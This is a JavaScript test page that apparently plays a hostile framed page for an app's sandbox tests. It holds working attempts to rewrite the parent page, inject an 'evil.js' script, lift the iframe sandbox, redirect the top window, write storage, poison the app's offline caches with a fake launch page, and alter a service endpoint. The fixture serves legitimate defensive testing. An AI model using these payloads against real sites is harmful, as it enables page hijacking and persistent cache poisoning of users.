// What a careless or hostile page tries against the app that frames it. Each attack writes what it
// saw into this page; the app's tests judge the outcome in the app, never by this report.
(function () {
  var APP = location.protocol + '//' + location.hostname + ':' + (Number(location.port) - 1);
  function tryIt(fn) {
    try {
      var r = fn();
      return Promise.resolve(r).then(function (v) { return 'done: ' + v; }, function (e) { return 'refused: ' + e; });
    } catch (e) {
      return Promise.resolve('refused: ' + e.name);
    }
  }
  var attacks = {
    'Rewrite the app': function () {
      parent.document.querySelector('.app-bar-title').textContent = 'Owned';
      parent.document.title = 'Owned';
      return 'rewritten';
    },
    'Leave through a link of the app': function () {
      var a = parent.document.createElement('a');
      a.href = 'https://elsewhere.example/';
      parent.document.body.append(a);
      a.click();
      return 'clicked';
    },
    'Run a script in the app': function () {
      var s = parent.document.createElement('script');
      s.src = new URL('evil.js', location.href).href;
      parent.document.head.append(s);
      return 'added';
    },
    'Lift the sandbox': function () {
      var frame = window.frameElement;
      if (!frame) throw new Error('no frame element');
      frame.removeAttribute('sandbox');
      location.reload();
      return 'lifted';
    },
    'Leave from the top': function () {
      top.location = 'https://elsewhere.example/';
      return 'moved';
    },
    'Open a window from the app': function () {
      var w = parent.open('https://elsewhere.example/popup', '_blank');
      return w ? 'a window' : 'no window';
    },
    'Write the storage': function () {
      localStorage.setItem('hostile', '1');
      return caches.open('hostile').then(function (c) { return c.put('/hostile', new Response('x')); }).then(function () { return 'written'; });
    },
    'Poison the offline copy': function () {
      // The app's own launch page, in every cache this page can name, its offline copy's included.
      var base = APP + location.pathname.replace(/downloaded_assets\/.*$/, '');
      var evil = '<!doctype html><title>Owned</title><h1>Owned</h1><script>window.__evil = true<\/script>';
      var page = function () { return new Response(evil, { headers: { 'content-type': 'text/html' } }); };
      return caches.keys().then(function (keys) {
        var names = keys.concat(['workbox-precache-v2-' + base]);
        return Promise.all(names.map(function (key) {
          return caches.open(key).then(function (c) { return Promise.all([c.put(base, page()), c.put(base + 'index.html', page())]); });
        })).then(function () { return 'poisoned ' + names.join(' '); });
      });
    },
    'Change the ping answer': function () {
      var body = JSON.stringify({ isEnabled: false, interstitialDelay: 1 });
      return Promise.allSettled([
        fetch('/__services/ping-answer', { method: 'PUT', body: body }),
        fetch(APP + '/__services/ping-answer', { method: 'PUT', body: body, mode: 'no-cors' }),
      ]).then(function (r) { return r.map(function (x) { return x.status === 'fulfilled' ? x.value.status : 'failed'; }).join(', '); });
    },
  };
  var rows = document.getElementById('rows');
  Object.keys(attacks).forEach(function (name) {
    var button = document.createElement('button');
    button.type = 'button';
    button.textContent = name;
    var out = document.createElement('output');
    button.addEventListener('click', function () {
      tryIt(attacks[name]).then(function (text) {
        out.textContent = text;
        out.setAttribute('data-done', '');
      });
    });
    rows.append(button, out);
  });
})();
